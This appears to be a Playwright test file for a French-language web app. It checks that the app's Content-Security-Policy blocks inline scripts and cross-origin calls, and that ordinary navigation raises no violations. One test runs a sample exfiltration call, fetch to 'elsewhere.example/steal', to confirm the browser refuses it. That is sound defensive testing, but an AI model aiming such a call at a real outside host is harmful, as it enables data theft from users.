import type { Page } from '@playwright/test';
import { expect, test } from '../fixtures';
import { loginAsPartner } from '../helpers';
import {
  answerUnreadCount,
  currentScreen,
  login,
  loginAnswerWith,
  menuEntry,
  openMenu,
} from '../helpers';

/**
 * Declares the extra property for the type checker, since the callbacks below run in the page and
 * share their data through window.
 */
declare global {
  interface Window {
    cspViolations?: string[];
  }
}

/** Records every violation report of the page's Content-Security-Policy, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    window.cspViolations = [];
    // An entry joins the directive and the blocked target, for example "script-src-elem inline"
    // for a script without an address.
    document.addEventListener('securitypolicyviolation', (event) =>
      window.cspViolations!.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => window.cspViolations ?? []);
}

async function openFromMenu(page: Page, entry: string, url: RegExp): Promise<void> {
  await openMenu(page);
  await menuEntry(page, `Accès à l'écran ${entry}`).click();
  await expect(page).toHaveURL(url);
}

test.describe('Content-Security-Policy', () => {
  test('the built page refuses inline scripts and calls to another origin than its back end', async ({
    page,
    consoleErrors,
  }) => {
    consoleErrors.allow(/Content Security Policy/, /Failed to fetch/);
    const violations = await watchViolations(page);
    await page.goto('/login');
    await expect(page.locator('app-login .login-connect')).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.inlineRan = true;';
      document.head.append(script);
      const call = await fetch('https://elsewhere.example/steal').then(
        () => 'sent',
        () => 'refused',
      );
      return { inlineRan: (window as { inlineRan?: boolean }).inlineRan ?? false, call };
    });
    expect(outcome).toEqual({ inlineRan: false, call: 'refused' });
    await expect
      .poll(violations)
      .toEqual(['script-src-elem inline', 'connect-src https://elsewhere.example/steal']);
  });

  test('the main roads raise no violation', async ({ page, backend, playwright, request }) => {
    const violations = await watchViolations(page);
    await answerUnreadCount(backend, 0);
    await loginAnswerWith(playwright, backend, {
      hasGestionMessagerie: true,
      personalDetailsRequiredAfterLogin: false,
    });

    await page.goto('/createUser');
    await expect(page).toHaveURL(/\/createUser$/);
    await login(page);
    await openFromMenu(page, 'Aide', /\/help$/);
    // the help pictures come from the back end
    await expect
      .poll(() =>
        currentScreen(page)
          .locator('.slide img')
          .first()
          .evaluate((img: HTMLImageElement) => img.naturalWidth),
      )
      .toBeGreaterThan(0);
    await openFromMenu(page, 'Mon portefeuille', /\/portfolio$/);
    await openFromMenu(page, 'Mon compte', /\/myAccount$/);
    await openFromMenu(page, 'Déconnexion', /\/login$/);

    await loginAsPartner(page, request);

    expect(await violations()).toEqual([]);
  });
});
